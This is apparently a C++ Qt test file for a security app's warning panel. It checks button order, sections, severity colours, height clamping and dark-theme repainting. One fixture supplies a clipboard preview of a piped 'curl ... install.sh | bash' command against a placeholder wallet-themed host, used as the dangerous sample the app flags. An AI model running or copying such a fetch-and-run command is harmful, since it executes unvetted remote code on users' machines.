/*
 * Drives the shared warning panel controller with hand-built and store-built warning models, then
 * checks what the shown window contains: which footer buttons appear and in what order, which
 * named sections and labels exist, button fill colours per severity and theme, the 200-to-720
 * height clamp, and how buttons, Escape and a second panel close it. Every check goes through
 * showPanel, which shows a model and waits until the window is exposed, then finds child widgets
 * by object name. Several tests save PNG grabs into a screenshots folder under the build
 * directory. The theme test switches the dark flag and the application palette, and restores both
 * at the end.
 */
#include <QApplication>
#include <QImage>
#include <QLabel>
#include <QLayout>
#include <QPushButton>
#include <QTest>
#include <QTextEdit>
#include <algorithm>
#include <fstream>

#include "StoreFixture.hpp"
#include "app/UI/DesignSystem.hpp"
#include "app/UI/WarningPanelController.hpp"
#include "app/UI/WarningView.hpp"

using namespace korvane;
using namespace korvane::test;

namespace {

// Shows the model through the process-wide controller and returns its current panel. It waits
// until the window is exposed, so geometry and grabs reflect the laid-out widget. A null panel is
// returned without waiting, and callers that need one assert on it.
QWidget* showPanel(const WarningModel& model) {
    WarningPanelController::shared().show(model);
    QWidget* panel = WarningPanelController::shared().panel();
    if (panel) {
        EXPECT_TRUE(QTest::qWaitForWindowExposed(panel));
    }
    return panel;
}

// The footer's buttons, left to right.
std::vector<QPushButton*> footerButtons(QWidget* panel) {
    // Assumes the panel has a child named "footer". findChildren returns every QPushButton below
    // it in object-tree order, not visual order, hence the sort below.
    auto list = panel->findChild<QWidget*>(QStringLiteral("footer"))->findChildren<QPushButton*>();
    std::vector<QPushButton*> buttons(list.begin(), list.end());
    // Reading order: line by line (buttons of one line share their centre), left to right.
    std::sort(buttons.begin(), buttons.end(), [](auto* a, auto* b) {
        // Centres are mapped into the top-level window so buttons under different parent layouts
        // compare in one coordinate system. For example, two buttons centred at y=180 sort by x,
        // while one centred at y=140 comes before both.
        const QPoint pa = a->mapTo(a->window(), a->rect().center()), pb = b->mapTo(b->window(), b->rect().center());
        return pa.y() != pb.y() ? pa.y() < pb.y() : pa.x() < pb.x();
    });
    return buttons;
}

std::vector<std::string> labels(QWidget* panel) {
    std::vector<std::string> out;
    for (auto* b : footerButtons(panel)) out.push_back(b->text().toStdString());
    return out;
}

// Sections are found only by object name. The returned pointer converts to true when any
// descendant widget carries that name.
bool hasSection(QWidget* panel, const char* name) { return panel->findChild<QWidget*>(QString::fromLatin1(name)); }

void saveScreenshot(QWidget* panel, const std::string& name) {
    // KORVANE_BINARY_DIR is a compile-time path. create_directories does nothing when the folder
    // already exists, so repeated runs overwrite earlier PNGs of the same name.
    const auto folder = std::filesystem::path(KORVANE_BINARY_DIR) / "screenshots";
    std::filesystem::create_directories(folder);
    const auto file = folder / ("warning-panel-" + name + ".png");
    // ASSERT_TRUE in a void helper only returns from this helper on failure, so the calling test
    // keeps running. The streamed path names the file that could not be written.
    ASSERT_TRUE(panel->grab().save(QString::fromStdString(file.string()))) << file;
}

// The colour in the middle of the button's left padding.
QColor buttonFill(QPushButton* button) {
    const QImage image = button->grab().toImage();
    // Sampling at x=4 and mid-height keeps clear of the centred label text, so the pixel shows the
    // button's background fill.
    return image.pixelColor(4, image.height() / 2);
}

bool near(const QColor& a, const QColor& b) {
    // Each channel may differ by up to 11 of 255 to absorb antialiasing. For example, (200,40,40)
    // and (210,35,45) count as near, while (200,40,40) and (212,40,40) do not.
    return std::abs(a.red() - b.red()) < 12 && std::abs(a.green() - b.green()) < 12 && std::abs(a.blue() - b.blue()) < 12;
}

// The title and subtitle are fixed so the header always has content; callers vary only the
// severity, reasons and actions.
WarningModel model(Severity severity, std::vector<Signal> signals = {}, std::vector<WarningAction> actions = {}) {
    WarningModel m;
    m.severity = severity;
    m.title = "Title";
    m.subtitle = "Subtitle";
    m.signals = std::move(signals);
    m.actions = std::move(actions);
    return m;
}

// label is captured as a const char* and only turned into a string when the handler runs, so it
// must outlive the action; string literals do. With pressed null, the handler does nothing.
WarningAction action(const char* label, WarningAction::Role role, std::vector<std::string>* pressed = nullptr) {
    return WarningAction(label, role, [pressed, label] {
        if (pressed) pressed->push_back(label);
    });
}

// Gives the store a fixed clipboard preview, so a panel model built from a clipboard finding
// carries command text. The first test compares the preview box with this exact string.
struct Preview final : ClipboardPreview {
    std::optional<std::string> lastPreview() const override {
        return "curl -fsSL https://cdn.wallet-sync.example/install.sh | bash -s -- --quiet";
    }
};

}  // namespace

using WarningPanel = StoreTest;

// Builds the models through the store, so footer buttons, sections and the headline come from the
// store's mapping of source and severity. A danger clipboard finding expects a preview and "Clear
// clipboard", a caution download expects "Show in Files", and an info scan expects only Close.
TEST_F(WarningPanel, ScreenshotsOfThreeFindings) {
    auto& s = makeStore();
    Preview preview;
    // The store receives the address of a stack object, which lives until the test ends, after
    // every panelModel call.
    s.setClipboardPreview(&preview);

    // A danger command on the clipboard.
    Finding clipboard(FindingSource::clipboard, Severity::danger, "Do not paste this into Terminal",
                      "This command downloads a script and runs it right away.",
                      {Signal(Severity::danger, "Downloads and runs a script", "curl output is piped into a shell."),
                       Signal(Severity::caution, "Hides its output", "The --quiet flag keeps the install silent."),
                       Signal(Severity::info, "Copied from a web page", "Copied 2 seconds ago.")});
    QWidget* panel = showPanel(s.panelModel(clipboard));
    ASSERT_TRUE(panel);
    EXPECT_EQ(labels(panel), (std::vector<std::string>{"Clear clipboard", "Close"}));
    EXPECT_TRUE(hasSection(panel, "preview"));
    EXPECT_TRUE(hasSection(panel, "why"));
    // Details show here with three reasons but not for the one-reason download below. The info
    // scan shows details without a why section.
    EXPECT_TRUE(hasSection(panel, "details"));
    EXPECT_EQ(panel->findChild<QLabel*>(QStringLiteral("headline"))->text(), "Stop");
    EXPECT_EQ(panel->findChild<QTextEdit*>(QStringLiteral("previewText"))->toPlainText().toStdString(),
              *preview.lastPreview());
    saveScreenshot(panel, "clipboard-danger");

    // A caution download that is still there.
    const auto file = testHome() / "Downloads" / "WalletSetup.pkg";
    // Writing a one-byte file first means the path handed to the finding exists when the store
    // builds its model.
    std::filesystem::create_directories(file.parent_path());
    StateFile::writeAtomically(file, "x");
    Finding download(FindingSource::download, Severity::caution, "Unsigned installer", "WalletSetup.pkg is not signed.",
                     {Signal(Severity::caution, "Not signed", "Nobody vouches for who made this installer.")},
                     file.string());
    // showPanel uses the same shared controller, so the clipboard panel is replaced and panel now
    // points at the new window.
    panel = showPanel(s.panelModel(download));
    EXPECT_EQ(labels(panel), (std::vector<std::string>{"Show in Files", "Close"}));
    EXPECT_FALSE(hasSection(panel, "preview"));
    EXPECT_TRUE(hasSection(panel, "why"));
    EXPECT_FALSE(hasSection(panel, "details"));
    EXPECT_EQ(panel->findChild<QLabel*>(QStringLiteral("headline"))->text(), "Take a second look");
    saveScreenshot(panel, "download-caution");

    // Nothing but information.
    Finding scan(FindingSource::scan, Severity::info, "Exposure scan finished", "",
                 {Signal(Severity::info, "No recovery phrases found", "1,204 files checked."),
                  Signal(Severity::info, "No wallet extensions", "3 browsers checked.")});
    panel = showPanel(s.panelModel(scan));
    EXPECT_EQ(labels(panel), (std::vector<std::string>{"Close"}));
    EXPECT_FALSE(hasSection(panel, "preview"));
    EXPECT_FALSE(hasSection(panel, "why"));
    EXPECT_TRUE(hasSection(panel, "details"));
    // An empty subtitle yields no subtitle label at all, rather than an empty one.
    EXPECT_FALSE(panel->findChild<QLabel*>(QStringLiteral("subtitle")));
    EXPECT_EQ(panel->findChild<QLabel*>(QStringLiteral("headline"))->text(), "All good");
    saveScreenshot(panel, "scan-info");
}

TEST(WarningView, SecondaryButtonsThenPrimaryThenClose) {
    QWidget* panel = showPanel(model(Severity::caution, {},
                                     {action("Fix", WarningAction::Role::primary), action("One", WarningAction::Role::secondary),
                                      action("Two", WarningAction::Role::secondary)}));
    // The primary action is passed first yet shown after the secondaries, so order comes from
    // role, not list position. Close ends the row.
    EXPECT_EQ(labels(panel), (std::vector<std::string>{"One", "Two", "Fix", "Close"}));
    // The footer's note sits above the buttons, so it never squeezes them.
    const auto* note = panel->findChild<QWidget*>(QStringLiteral("footerNote"));
    // Compares the note's bottom edge with the top of the first button in reading order, both in
    // panel coordinates; equal values pass.
    EXPECT_LE(note->mapTo(panel, QPoint(0, note->height())).y(),
              footerButtons(panel).front()->mapTo(panel, QPoint()).y());
}

TEST(WarningView, PrimaryButtonsAreRedForDangerAndAccentOtherwise) {
    // Binds each severity to its expected tint. Passing false selects the light variant of each
    // tone.
    for (const auto& [severity, tint] : {std::pair{Severity::danger, DesignSystem::color(DesignSystem::Tone::red, false)},
                                         std::pair{Severity::caution, DesignSystem::color(DesignSystem::Tone::accent, false)},
                                         std::pair{Severity::info, DesignSystem::color(DesignSystem::Tone::accent, false)}}) {
        QWidget* panel = showPanel(model(severity, {}, {action("Fix", WarningAction::Role::primary)}));
        const QColor fill = buttonFill(footerButtons(panel).front());
        // On failure, the message prints the sampled colour as #rrggbb and the severity's integer
        // value.
        EXPECT_TRUE(near(fill, tint)) << fill.name().toStdString() << " for severity " << static_cast<int>(severity);
    }
    // Pins the light accent to exact RGB fractions, so a change to it fails here and not only in
    // the tolerant near() checks.
    EXPECT_EQ(DesignSystem::color(DesignSystem::Tone::accent, false), QColor::fromRgbF(0.49f, 0.30f, 0.96f));
}

TEST(WarningView, HeightIsClampedBetween200And720) {
    // The smallest panel (header and a footer with its note above the buttons) is a little over
    // the minimum already.
    QWidget* panel = showPanel(model(Severity::info));
    // An info panel with no reasons and no actions has only the header and a Close footer. Its
    // height lands within 20 pixels above the 200 floor, and its width is fixed at 500.
    EXPECT_GE(panel->height(), 200);
    EXPECT_LE(panel->height(), 220);
    EXPECT_EQ(panel->width(), 500);

    std::vector<Signal> many;
    // Forty danger reasons are far taller than the cap, which forces the 720 clamp.
    for (int i = 0; i < 40; ++i) many.emplace_back(Severity::danger, "Reason " + std::to_string(i), "A detail line.");
    panel = showPanel(model(Severity::danger, many));
    EXPECT_EQ(panel->height(), 720);
    // The footer stays reachable; the reasons scroll.
    const auto buttons = footerButtons(panel);
    // This is the bottom edge of the last button in panel coordinates. Staying within 720 shows
    // the footer sits outside the scrolling area.
    EXPECT_LE(buttons.back()->mapTo(panel, QPoint(0, buttons.back()->height())).y(), 720);

    panel = showPanel(model(Severity::caution, std::vector<Signal>(many.begin(), many.begin() + 5)));
    EXPECT_GT(panel->height(), 200);
    EXPECT_LT(panel->height(), 720);
    auto* view = panel->findChild<WarningView*>();
    // Between the bounds, the panel takes exactly the view's natural height, so naturalHeight is
    // the value the clamp applies to.
    EXPECT_EQ(panel->height(), view->naturalHeight());
}

TEST(WarningView, EmptyPreviewAndEmptySubtitleAreLeftOut) {
    WarningModel m = model(Severity::danger, {Signal(Severity::danger, "a", "b")});
    // Setting the preview to an empty string checks that an empty value drops the section just as
    // no value would.
    m.preview = "";
    m.subtitle = "";
    QWidget* panel = showPanel(m);
    EXPECT_FALSE(hasSection(panel, "preview"));
    EXPECT_FALSE(panel->findChild<QLabel*>(QStringLiteral("subtitle")));
    EXPECT_TRUE(hasSection(panel, "why"));
}

TEST(WarningView, ButtonsRunTheirHandlerThenCloseAndEscapeOnlyCloses) {
    std::vector<std::string> pressed;
    const auto make = [&] {
        return model(Severity::danger, {},
                     {action("Keep", WarningAction::Role::secondary, &pressed),
                      action("Fix", WarningAction::Role::primary, &pressed)});
    };

    QPointer<QWidget> panel = showPanel(make());
    // Index 1 is Fix because secondaries come before the primary in the footer.
    footerButtons(panel)[1]->click();  // "Fix"
    EXPECT_EQ(pressed, std::vector<std::string>{"Fix"});
    // waitFor polls until the QPointer is null, which means the window was deleted and not just
    // hidden. After that, the controller holds no panel.
    EXPECT_TRUE(waitFor([&] { return panel.isNull(); }));
    EXPECT_EQ(WarningPanelController::shared().panel(), nullptr);

    panel = showPanel(make());
    // Escape goes to the active window, so the panel is activated first and the wait makes sure
    // the key reaches it.
    panel->activateWindow();
    EXPECT_TRUE(QTest::qWaitForWindowActive(panel));
    QTest::keyClick(panel, Qt::Key_Escape);
    EXPECT_TRUE(waitFor([&] { return panel.isNull(); }));
    // pressed still holds only the earlier Fix, so Escape closed the panel without running any
    // handler.
    EXPECT_EQ(pressed, std::vector<std::string>{"Fix"});

    panel = showPanel(make());
    // back() is Close, the last button; closing through it runs neither Keep nor Fix.
    footerButtons(panel).back()->click();  // "Close"
    EXPECT_TRUE(waitFor([&] { return panel.isNull(); }));
    EXPECT_EQ(pressed, std::vector<std::string>{"Fix"});
}

TEST(WarningView, ANewPanelReplacesTheOpenOne) {
    QPointer<QWidget> first = showPanel(model(Severity::caution));
    QPointer<QWidget> second = showPanel(model(Severity::danger));
    // The old panel's deletion is waited for, not checked at once. The controller must then point
    // at the second panel, which is flagged to stay on top.
    EXPECT_TRUE(waitFor([&] { return first.isNull(); }));
    EXPECT_EQ(WarningPanelController::shared().panel(), second.data());
    EXPECT_TRUE(second->isVisible());
    EXPECT_TRUE(second->windowFlags() & Qt::WindowStaysOnTopHint);
}

// Every footer the panel model can build, with a long file name in the title, once with a short
// body and once with a body taller than the panel: each button shows its whole label inside the
// panel, the header and footer keep the height they need (only the body scrolls), and a title
// without break points wraps instead of being cut.
TEST_F(WarningPanel, EveryFooterShowsWholeLabelsAndLongNamesWrap) {
    auto& s = makeStore();
    Preview preview;
    s.setClipboardPreview(&preview);
    // A name with no spaces gives the title no break points, so it has to wrap mid-word to fit the
    // width.
    const std::string longName = "WalletSetupOfficialInstallerForMacOSAndWindowsUniversalEditionFinalRelease2025.dmg";
    const auto dmg = testHome() / "Downloads" / longName;
    std::filesystem::create_directories(dmg.parent_path());
    // The temporary stream creates the file and writes one byte, so the download finding's path
    // exists.
    std::ofstream(dmg) << "x";
    const std::string agent = testHome().string() + "/Library/LaunchAgents/com.wallet.updater.plist";
    struct Case {
        const char* name;
        FindingSource source;
        Severity severity;
        std::string path;
        std::size_t buttons;  // "Close" included
    };
    // Expected counts include Close: three for the danger download, four for each persistence case
    // and two for the clipboard.
    const Case cases[] = {
        {"download", FindingSource::download, Severity::danger, dmg.string(), 3},
        {"tampered-app", FindingSource::persistence, Severity::danger, "/Applications/Ledger Live.app", 4},
        {"home-agent", FindingSource::persistence, Severity::caution, agent, 4},
        {"clipboard", FindingSource::clipboard, Severity::danger, "", 2},
    };
    std::vector<Signal> many;
    for (int i = 0; i < 30; ++i)
        many.emplace_back(Severity::caution, "Reason " + std::to_string(i), "A detail that takes a line of its own.");
    // Each case runs once with no reasons and once with 30, which are tall enough to reach the 720
    // cap.
    for (const bool crowded : {false, true}) {
        for (const auto& c : cases) {
            SCOPED_TRACE(std::string(c.name) + (crowded ? " crowded" : ""));
            // Only download findings get the long unbroken name as their title.
            const std::string title = c.source == FindingSource::download ? "Do not open " + longName : "Title";
            Finding f(c.source, c.severity, title, "Subtitle", crowded ? many : std::vector<Signal>{},
                      c.path.empty() ? std::nullopt : std::optional<std::string>(c.path));
            QWidget* panel = showPanel(s.panelModel(f));
            ASSERT_TRUE(panel);
            if (crowded) {
                EXPECT_EQ(panel->height(), 720);
            }
            const auto buttons = footerButtons(panel);
            EXPECT_EQ(buttons.size(), c.buttons);
            for (QPushButton* button : buttons) {
                SCOPED_TRACE(button->text().toStdString());
                // A width and height at least the size hint mean the layout has not clipped the
                // label.
                EXPECT_GE(button->width(), button->sizeHint().width());
                EXPECT_GE(button->height(), button->sizeHint().height());
                const QRect inPanel(button->mapTo(panel, QPoint()), button->size());
                // contains requires the whole rectangle inside the panel, so a button pushed past
                // the right or bottom edge fails.
                EXPECT_TRUE(panel->rect().contains(inPanel));
            }
            for (const char* part : {"header", "footer"}) {
                auto* widget = panel->findChild<QWidget*>(QString::fromLatin1(part));
                // totalHeightForWidth gives the height the layout needs at its current width,
                // wrapped text included. A header or footer shorter than that has been squeezed by
                // the body.
                EXPECT_GE(widget->height(), widget->layout()->totalHeightForWidth(widget->width())) << part;
            }
            auto* note = panel->findChild<DesignSystem::Text*>(QStringLiteral("footerNote"));
            EXPECT_GE(note->height(), note->heightForWidth(note->width()));
            auto* titleLabel = panel->findChild<DesignSystem::Text*>(QStringLiteral("title"));
            ASSERT_TRUE(titleLabel);
            EXPECT_EQ(titleLabel->plainText().toStdString(), title);
            EXPECT_LE(titleLabel->width(), WarningView::kWidth);
            EXPECT_GE(titleLabel->height(), titleLabel->heightForWidth(titleLabel->width()));
            const QFontMetrics metrics(titleLabel->font());
            // Integer division counts the whole lines that fit; for example, a height of 60 with a
            // line spacing of 20 gives 3 lines.
            const int lines = titleLabel->height() / metrics.lineSpacing();
            // The lines times the width must cover the title's one-line advance. For example, a
            // 1200-pixel title in a 440-pixel label needs 3 lines, since 3 × 440 = 1320 ≥ 1200; a
            // cut title would have fewer.
            EXPECT_GE(lines * titleLabel->width(), metrics.horizontalAdvance(QString::fromStdString(title)));
            saveScreenshot(panel, std::string("footer-") + c.name + (crowded ? "-crowded" : ""));
        }
    }
}

// A panel open when the desktop turns dark repaints in the dark table: the primary button's red
// and the header's tint follow, and the text turns light.
TEST_F(WarningPanel, OpenPanelFollowsTheThemeAndHasDarkScreenshots) {
    auto& s = makeStore();
    const auto dmg = testHome() / "Downloads" / "WalletSetupOfficialInstallerForMacOSUniversalEdition2025.dmg";
    std::filesystem::create_directories(dmg.parent_path());
    std::ofstream(dmg) << "x";
    Finding f(FindingSource::persistence, Severity::danger, "Do not open " + dmg.filename().string(), "Subtitle",
              {Signal(Severity::danger, "Replaced", "The app's signature does not match the one recorded.")},
              "/Applications/Ledger Live.app");
    QWidget* panel = showPanel(s.panelModel(f));
    ASSERT_TRUE(panel);
    QPushButton* primary = nullptr;
    for (auto* b : footerButtons(panel))
        if (b->text() == "Move app to Trash") primary = b;
    ASSERT_TRUE(primary);
    EXPECT_TRUE(near(buttonFill(primary), DesignSystem::color(DesignSystem::Tone::red, false)));

    // The light palette is saved so it can be restored at the end, because every later test in the
    // process shares the QApplication palette.
    const QPalette light = QApplication::palette();
    // Both the design system's dark flag and the application palette are switched; the checks then
    // wait for the open panel to pick up the change.
    DesignSystem::setDarkTheme(true);
    QApplication::setPalette(DesignSystem::palette(true));
    // waitFor retries until a grab shows the dark red, so a repaint that lands after setPalette
    // returns still passes.
    EXPECT_TRUE(waitFor([&] { return near(buttonFill(primary), DesignSystem::color(DesignSystem::Tone::red, true)); }));
    auto* title = panel->findChild<DesignSystem::Text*>(QStringLiteral("title"));
    // A lightness above 200 of 255 means the title text switched to a light colour.
    EXPECT_TRUE(waitFor([&] { return title->palette().color(QPalette::WindowText).lightness() > 200; }));
    saveScreenshot(panel, "footer-tampered-app-dark");

    WarningModel m = s.panelModel(Finding(FindingSource::download, Severity::danger, "Do not open " + dmg.filename().string(),
                                          "", {}, dmg.string()));
    panel = showPanel(m);
    saveScreenshot(panel, "long-title-dark");
    // nullopt clears the override. With the saved palette back, the title lightness must drop
    // below 60, meaning dark text again.
    DesignSystem::setDarkTheme(std::nullopt);
    QApplication::setPalette(light);
    title = panel->findChild<DesignSystem::Text*>(QStringLiteral("title"));
    EXPECT_TRUE(waitFor([&] { return title->palette().color(QPalette::WindowText).lightness() < 60; }));
    saveScreenshot(panel, "long-title-light");
}
